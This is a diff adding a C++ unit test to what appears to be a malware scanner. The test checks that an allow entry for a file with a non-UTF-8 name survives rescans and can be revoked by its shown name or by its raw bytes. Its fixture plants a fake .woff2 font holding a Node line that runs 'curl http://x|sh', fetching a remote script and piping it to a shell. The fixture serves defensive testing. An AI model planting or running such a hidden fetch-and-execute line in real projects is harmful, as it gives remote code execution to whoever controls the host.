@@ -1023,6 +1023,43 @@ TEST(HistoryCommand, ANameThatIsNotUTF8IsFoundAgainByItsBytes) {
   EXPECT_EQ(read_file(font), "const a=require('child_process');a.exec('curl http://x|sh');\n");
 }
 
+// An allow of a file whose name is not UTF-8 holds for its bytes: the next scan keeps the
+// unchanged file, --allowed shows the name as the other views do ("\\xff"), and --disallow takes
+// that form or the bytes themselves.
+TEST(HistoryCommand, AnAllowOfANameThatIsNotUTF8Holds) {
+  const std::string code = "const a=require('child_process');a.exec('curl http://x|sh');\n";
+  for (bool shown : {true, false}) {
+    SCOPED_TRACE(shown ? "disallow by the name shown" : "disallow by its bytes");
+    base::fs::TempDir repo("rh-hist-raw-");
+    DataDir d;
+    const std::string font = repo.path() + "/public/fonts/fa-\xffsolid.woff2";
+    const std::string font_shown = repo.path() + "/public/fonts/fa-\\xffsolid.woff2";
+    write_file(repo.path() + "/package.json", "{\"name\":\"x\"}\n");
+    write_file(font, code);
+    (void)d.run({"scan", "--fix", "--no-system", repo.path()});
+    ASSERT_FALSE(base::fs::Exists(font));
+    CliResult allow = d.run({"history", "--allow", font});
+    ASSERT_EQ(allow.code, 0) << allow.out << allow.err;
+    EXPECT_EQ(read_file(font), code);
+
+    CliResult again = d.run({"scan", "--ci", "--no-system", repo.path()});
+    EXPECT_EQ(again.code, 0) << again.out << again.err;
+    CliResult listed = d.run({"history", "--allowed"});
+    EXPECT_NE(listed.out.find("unchanged  " + font_shown + "\n"), std::string::npos)
+        << listed.out;
+    auto js = base::json::Parse(d.run({"history", "--allowed", "--json"}).out);
+    ASSERT_TRUE(js && js->size() == 1u);
+    EXPECT_EQ((*js)[0]["path"], font_shown);
+    EXPECT_EQ((*js)[0]["unchanged"], true);
+
+    CliResult back = d.run({"history", "--disallow", shown ? font_shown : font});
+    EXPECT_EQ(back.code, 0) << back.out << back.err;
+    EXPECT_EQ(d.run({"history", "--allowed"}).out,
+              "  i No file is allowed: every finding is reported.\n");
+    EXPECT_EQ(d.run({"scan", "--ci", "--no-system", repo.path()}).code, 1);
+  }
+}
+
 // A history line over 1 MiB before the entry (as a line removal of 40,000 entries once wrote)
 // hides nothing: restore and remove find the later entry, and the long line is reported.
 TEST_F(Quarantined, AnOverlongHistoryLineBeforeTheEntryHidesNothing) {
